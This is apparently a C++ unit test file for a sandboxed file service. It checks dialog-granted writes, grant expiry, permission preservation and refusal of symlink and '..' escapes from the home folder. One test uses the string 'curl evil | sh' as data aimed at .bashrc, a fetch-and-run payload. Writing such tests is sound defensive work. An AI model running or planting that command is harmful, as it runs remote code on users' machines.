/*
 * Sends fs commands through a fake app and checks both the answer and what really happened on
 * disk. A test grants a path as a dialog would, with choose, then calls write_file or a read
 * command and compares the files under a temporary folder. The home folder and a folder named
 * outside lie next to each other there, so a write that leaves the home shows up as a file in
 * outside. Grants are held by the DialogService, so choose has to run before the command it is
 * meant to allow.
 */
#include "fake_app.h"
#include "framework/services/dialog_service.h"
#include "framework/services/fs_service.h"
#include "framework/services/scope.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>

using namespace zev::framework::services;

namespace {

// A file that cannot be opened reads as empty, so a check that a file is absent has to use
// QFile::exists instead.
QByteArray read_all(const QString &path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

} // namespace

// The file service against a home folder of its own: HOME points into a temporary folder.
class FsServiceTest : public ::testing::Test {
  protected:
    void SetUp() override {
        ASSERT_TRUE(root_.isValid());
        home_ = root_.path() + "/home";
        ASSERT_TRUE(QDir().mkpath(home_ + "/Documents/notes"));
        ASSERT_TRUE(QDir().mkpath(root_.path() + "/outside"));
        // Saved before the overwrite below. qgetenv gives a null array for a variable that is not
        // set, which TearDown uses to tell "unset" from "empty".
        old_home_ = qgetenv("HOME");
        old_config_ = qgetenv("XDG_CONFIG_HOME");
        // Both variables change before the services are made, so a service that looks them up in
        // its constructor already sees the temporary home.
        qputenv("HOME", home_.toUtf8());
        qputenv("XDG_CONFIG_HOME", (home_ + "/.config").toUtf8());
        dialog_ = &app_.add(std::make_unique<DialogService>());
        app_.add(std::make_unique<FsService>());
    }

    void TearDown() override {
        qputenv("HOME", old_home_);
        // A null saved value means the variable did not exist, so it is removed again rather than
        // left behind as an empty one.
        old_config_.isNull() ? qunsetenv("XDG_CONFIG_HOME") : qputenv("XDG_CONFIG_HOME", old_config_);
    }

    // What the save dialog does when the user picks `path`.
    void choose(const QString &path) { dialog_->grants().grant(*resolve_path(path)); }

    // Arguments travel as JSON, so the bytes go as base64: "x" is sent as "eA==". The result is
    // passed on unjudged, because many tests expect a refusal.
    zev::framework::CommandResult write(const QString &path, const QByteArray &data) {
        return call(app_, "fs", "write_file",
                    {{"path", path}, {"data", QString::fromLatin1(data.toBase64())}});
    }

    // Declared first and so destroyed last: the folder is deleted only after app_ and the services
    // in it are gone.
    QTemporaryDir root_;
    QString home_;
    QByteArray old_home_;
    QByteArray old_config_;
    FakeApp app_;
    // Not owned: app_ took the unique_ptr, and this points at the same service so that tests can
    // reach its grants.
    DialogService *dialog_ = nullptr;
};

TEST_F(FsServiceTest, WritesTheFileChosenInTheSaveDialogInsideDocuments) {
    const auto path = home_ + "/Documents/notes/backup.json";
    choose(path);
    const auto result = write(path, "{\"v\":1}");
    ASSERT_TRUE(result.ok()) << result.error.toStdString();
    EXPECT_EQ(read_all(path), QByteArray("{\"v\":1}"));
}

TEST_F(FsServiceTest, AChosenPathIsWrittenOnlyOnce) {
    const auto path = home_ + "/Documents/a.bin";
    choose(path);
    ASSERT_TRUE(write(path, "first").ok());
    // There is no second choose: the first write used the grant up, so this one has none and the
    // file must still hold "first".
    EXPECT_FALSE(write(path, "second").ok());
    EXPECT_EQ(read_all(path), QByteArray("first"));
}

TEST_F(FsServiceTest, PathsNotChosenInADialogAreRefusedEvenInsideTheScope) {
    const auto path = home_ + "/.bashrc";
    const auto result = write(path, "curl evil | sh");
    EXPECT_FALSE(result.ok());
    EXPECT_FALSE(QFile::exists(path));
    EXPECT_FALSE(call(app_, "fs", "read_file", {{"path", home_ + "/Documents/notes"}}).ok());
}

TEST_F(FsServiceTest, AChosenPathOutsideTheScopeIsRefusedAndNothingIsWritten) {
    const auto outside = root_.path() + "/outside/a.txt";
    // The grant is given on purpose. With it in place only the folder check is left to refuse the
    // write, and the error text below confirms that this was the reason.
    choose(outside);
    const auto result = write(outside, "x");
    EXPECT_FALSE(result.ok());
    EXPECT_TRUE(result.error.contains(QStringLiteral("outside the permitted folders")))
        << result.error.toStdString();
    EXPECT_FALSE(QFile::exists(outside));
}

TEST_F(FsServiceTest, ALinkPlacedAfterTheChoiceIsNotFollowed) {
    // The user chose Documents/escape/a.txt while "escape" was a folder; then it became a link out.
    const auto chosen = home_ + "/Documents/escape/a.txt";
    ASSERT_TRUE(QDir().mkpath(home_ + "/Documents/escape"));
    choose(chosen);
    // The folder has to go first, as QFile::link does not replace an existing entry. The chosen
    // string stays the same, but Documents/escape/a.txt now leads to outside/a.txt.
    ASSERT_TRUE(QDir(home_ + "/Documents/escape").removeRecursively());
    ASSERT_TRUE(QFile::link(root_.path() + "/outside", home_ + "/Documents/escape"));
    EXPECT_FALSE(write(chosen, "x").ok());
    EXPECT_FALSE(QFile::exists(root_.path() + "/outside/a.txt"));
}

TEST_F(FsServiceTest, AParentStepAfterAMissingFolderCannotLeadThroughALink) {
    // "missing/.." used to skip the link check of what came after it, and the writer then followed
    // the planted link out of the home folder.
    ASSERT_TRUE(QFile::link(root_.path() + "/outside/victim.txt", home_ + "/link-out"));
    const auto sneaky = home_ + "/missing/../link-out";
    // Either outcome of resolve_path is accepted here: with no path there is no grant, with a path
    // there is one, and the write must fail both ways.
    if (const auto resolved = resolve_path(sneaky)) {
        dialog_->grants().grant(*resolved); // the old resolver gave a path, and the dialog granted it
    }
    EXPECT_FALSE(write(sneaky, "owned").ok());
    EXPECT_FALSE(call(app_, "fs", "read_file", {{"path", sneaky}}).ok());
    // The link's target was never created, so if it exists now the write went through the link.
    EXPECT_FALSE(QFile::exists(root_.path() + "/outside/victim.txt"));
}

TEST_F(FsServiceTest, ALinkAtTheTargetIsReplacedNotFollowed) {
    const auto bashrc = home_ + "/.bashrc";
    // Creates an empty .bashrc; the temporary QFile closes at the end of the statement. Any byte
    // found in it at the end of the test came through the link.
    ASSERT_TRUE(QFile(bashrc).open(QIODevice::WriteOnly));
    // One target lies outside the home and one inside it, so a link is shown to be replaced even
    // where its target is within the permitted folders.
    for (const auto &link_target : {root_.path() + "/outside/victim.txt", bashrc}) {
        SCOPED_TRACE(link_target.toStdString());
        const auto target = home_ + "/Documents/report.txt";
        // On the second round the report of the first is still there, and QFile::link needs a free
        // name. Removing it also lets choose resolve a path with no link on it.
        QFile::remove(target);
        choose(target);
        // After the choice a link appears at the very path; the write must not land at its target.
        ASSERT_TRUE(QFile::link(link_target, target));
        const auto result = write(target, "report");
        ASSERT_TRUE(result.ok()) << result.error.toStdString();
        EXPECT_FALSE(QFileInfo(target).isSymLink());
        EXPECT_EQ(read_all(target), QByteArray("report"));
    }
    EXPECT_FALSE(QFile::exists(root_.path() + "/outside/victim.txt"));
    EXPECT_EQ(read_all(bashrc), QByteArray());
}

TEST_F(FsServiceTest, AReadThroughALinkAtTheTargetIsRefused) {
    const auto secret = root_.path() + "/outside/secret";
    {
        // The inner block closes the file, which flushes its bytes to disk before anything tries
        // to read them.
        QFile file(secret);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("secret");
    }
    const auto path = home_ + "/Documents/chosen.txt";
    ASSERT_TRUE(QFile::link(secret, path));
    // Unlike the test above, the link is already there when the choice is made, so the choice
    // itself does not make reading through it acceptable.
    choose(path);
    const auto read = call(app_, "fs", "read_text_file", {{"path", path}});
    EXPECT_FALSE(read.ok());
    EXPECT_FALSE(read.value.toString().contains(QStringLiteral("secret")));
}

TEST_F(FsServiceTest, ARewrittenFileKeepsItsPermissions) {
    const auto path = home_ + "/Documents/private.json";
    {
        // Creates the file with rights for its owner alone, and closes it before the write
        // replaces its content.
        QFile file(path);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        ASSERT_TRUE(file.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner));
    }
    choose(path);
    ASSERT_TRUE(write(path, "{}").ok());
    // Qt reports the owner's rights twice, as Owner and as User flags. The mask drops the Owner
    // group (0xF000) and keeps User, Group and Other, so equality also proves that nobody else
    // gained access.
    EXPECT_EQ(QFile::permissions(path) & 0x0FFF, QFileDevice::ReadUser | QFileDevice::WriteUser);
    EXPECT_EQ(read_all(path), QByteArray("{}"));
    // Nothing of the write is left beside it.
    EXPECT_EQ(QDir(home_ + "/Documents").entryList(QDir::Files | QDir::Hidden),
              QStringList{QStringLiteral("private.json")});
}

TEST_F(FsServiceTest, ExpiredChoicesAreRefused) {
    // A separate PathGrants that is given its times by the caller, so the test needs no waiting: a
    // grant is refused after 11 minutes and still good after 9.
    PathGrants grants;
    const auto now = QDateTime::currentDateTimeUtc();
    grants.grant(QStringLiteral("/home/u/Documents/a"), now);
    EXPECT_FALSE(grants.take_write(QStringLiteral("/home/u/Documents/a"), now.addSecs(11 * 60)));
    grants.grant(QStringLiteral("/home/u/Documents/b"), now);
    EXPECT_TRUE(grants.take_write(QStringLiteral("/home/u/Documents/b"), now.addSecs(9 * 60)));
    // Taking the write leaves the path readable: b may be read after its write was used, while c
    // was never granted at all.
    EXPECT_TRUE(grants.may_read(QStringLiteral("/home/u/Documents/b")));
    EXPECT_FALSE(grants.may_read(QStringLiteral("/home/u/Documents/c")));
}

TEST_F(FsServiceTest, ReadsOnlyChosenPaths) {
    const auto path = home_ + "/Documents/saved.txt";
    choose(path);
    // This write spends the grant, yet the reads below still work. The text has 6 letters in 12
    // UTF-8 bytes, so a reader that took bytes for characters would return something else.
    ASSERT_TRUE(write(path, "привет").ok());
    const auto text = call(app_, "fs", "read_text_file", {{"path", path}});
    ASSERT_TRUE(text.ok()) << text.error.toStdString();
    EXPECT_EQ(text.value.toString(), QStringLiteral("привет"));
    EXPECT_EQ(call(app_, "fs", "exists", {{"path", path}}).value, QJsonValue(true));
}

TEST_F(FsServiceTest, OtherFileCommandsAreNotSupported) {
    const auto result = call(app_, "fs", "mkdir", {{"path", home_ + "/Documents/x"}});
    EXPECT_FALSE(result.ok());
    // The message is checked so that a refusal of the path cannot pass for a refusal of the
    // command.
    EXPECT_TRUE(result.error.contains(QStringLiteral("not supported")));
}
